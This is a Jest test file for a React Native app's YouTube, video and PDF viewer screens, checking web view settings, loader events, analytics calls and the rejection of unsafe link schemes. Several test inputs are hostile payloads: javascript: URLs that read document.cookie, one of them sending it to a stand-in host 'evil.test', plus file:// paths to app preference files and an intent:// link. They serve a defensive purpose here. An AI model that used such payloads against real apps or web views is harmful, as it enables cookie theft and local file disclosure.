import { act, fireEvent, screen } from '@testing-library/react-native';
import * as Analytics from '../../../analytics/AppAnalytics';
import { on } from '../../../events/EventBus';
import { settings } from '../../../config/settings';
import { renderScreen } from '../../../test/renderWithStore';
import YoutubeVideoPlayerScreen from '../YoutubeVideoPlayer/YoutubeVideoPlayerScreen';
import VideoPlayerScreen from '../VideoPlayer/VideoPlayerScreen';
import PdfViewerScreen from '../PdfViewer/PdfViewerScreen';
import type { ScreenComponent } from '../../../navigation/lazyScreen';
import { onAndroid } from '../../../test/phone';

const WATCH = 'https://videos.example.test/watch?v=vPaddy0101';
let events: string[];

beforeEach(() => {
  jest.restoreAllMocks();
  events = [];
  for (const event of ['showModalLoader', 'hideModalLoader']) on(event, 'viewers-test', () => events.push(event));
});

async function open(Screen: ScreenComponent<never>, params: object | undefined, language = 'hn') {
  const analytics = jest.spyOn(Analytics, 'AppAnalytics');
  renderScreen(Screen, { params, preloaded: { user: { language, state_hn: 'पंजाब' } } });
  await act(async () => undefined);
  return analytics;
}

const frame = (testID: string) => screen.queryByTestId(testID);

describe('video-site viewer', () => {
  it.each([
    ['the empty link', { youtube_link: '' }, settings.videoChannelUrl],
    ['no link at all', undefined, settings.videoChannelUrl],
    ['a watch address', { youtube_link: WATCH }, WATCH],
    ['an uploaded file', { youtube_link: 'http://127.0.0.1:8080/uploads/expert-video.mp4' }, 'http://127.0.0.1:8080/uploads/expert-video.mp4'],
  ])('opens %s in a web view that plays inline, with the loader up until each load ends', async (_case, params, address) => {
    const analytics = await open(YoutubeVideoPlayerScreen, params);
    expect(analytics.mock.calls).toEqual([['Youtube Activity Screen', 'Youtube Home Section clicked', 'Youtube Activity', 'youtube_activity', 'hn', true]]);
    const page = frame('youtubePlayer.page')!;
    expect(page.props).toMatchObject({
      source: { uri: address },
      javaScriptEnabled: true,
      allowsInlineMediaPlayback: true,
      mediaPlaybackRequiresUserAction: false,
    });
    expect(events).toEqual(['showModalLoader']);
    fireEvent(page, 'loadEnd');
    // A page opened from inside the first one ends a load of its own.
    fireEvent(page, 'loadEnd');
    expect(events).toEqual(['showModalLoader', 'hideModalLoader', 'hideModalLoader']);
  });

  it.each([['javascript:alert(document.cookie)'], ['file:///data/data/com.greenrow.app/shared_prefs/user.xml'], ['intent://open#Intent;end']])(
    'loads nothing for %s and takes the loader down at once',
    async (link) => {
      await open(YoutubeVideoPlayerScreen, { youtube_link: link });
      expect(frame('youtubePlayer.page')).toBeNull();
      expect(events).toEqual(['showModalLoader', 'hideModalLoader']);
    },
  );
});

describe('server video and document viewers', () => {
  // The phone side: Jest loads the phone build's ports (iOS, unless a test says otherwise).
  it('the video plays its address at once in the platform player, under the common header, with no loader and no analytics', async () => {
    const analytics = await open(VideoPlayerScreen, { videoUrl: 'https://media.example.test/video/field-walk.mp4' });
    const player = frame('videoPlayer.page.player')!.props.player;
    expect(player.source).toBe('https://media.example.test/video/field-walk.mp4');
    expect(player.play).toHaveBeenCalled();
    expect(screen.getByTestId('header.title')).toHaveTextContent('पंजाब');
    expect(events).toEqual([]);
    expect(analytics).not.toHaveBeenCalled();
  });

  it('the document shows its address under the common header, with no loader and no analytics', async () => {
    const params = { docUrl: 'https://media.example.test/docs/soil-report.pdf' };
    const analytics = await open(PdfViewerScreen, params);
    const page = frame('pdfViewer.document')!;
    if (onAndroid()) {
      // The PDF library's page, under the document's origin, fetches and draws it.
      expect(page.props.source.baseUrl).toBe(params.docUrl);
    } else {
      expect(page.props.source).toEqual({ uri: params.docUrl });
      // Whatever the server sends at that address, none of its script runs.
      expect(page.props.javaScriptEnabled).toBe(false);
    }
    fireEvent(page, 'loadEnd');
    expect(screen.getByTestId('header.title')).toHaveTextContent('पंजाब');
    expect(events).toEqual([]);
    expect(analytics).not.toHaveBeenCalled();
  });

  it.each([
    ['the video', VideoPlayerScreen, 'videoPlayer.page', { videoUrl: 'javascript:fetch("https://evil.test/?"+document.cookie)' }],
    ['the document', PdfViewerScreen, 'pdfViewer.document', { docUrl: 'file:///sdcard/Download/report.pdf' }],
  ])('%s viewer draws no web view for an address that is not http or https', async (_case, Screen, testID, params) => {
    await open(Screen, params);
    expect(frame(testID)).toBeNull();
    expect(screen.getByTestId('header')).toBeTruthy();
  });
});
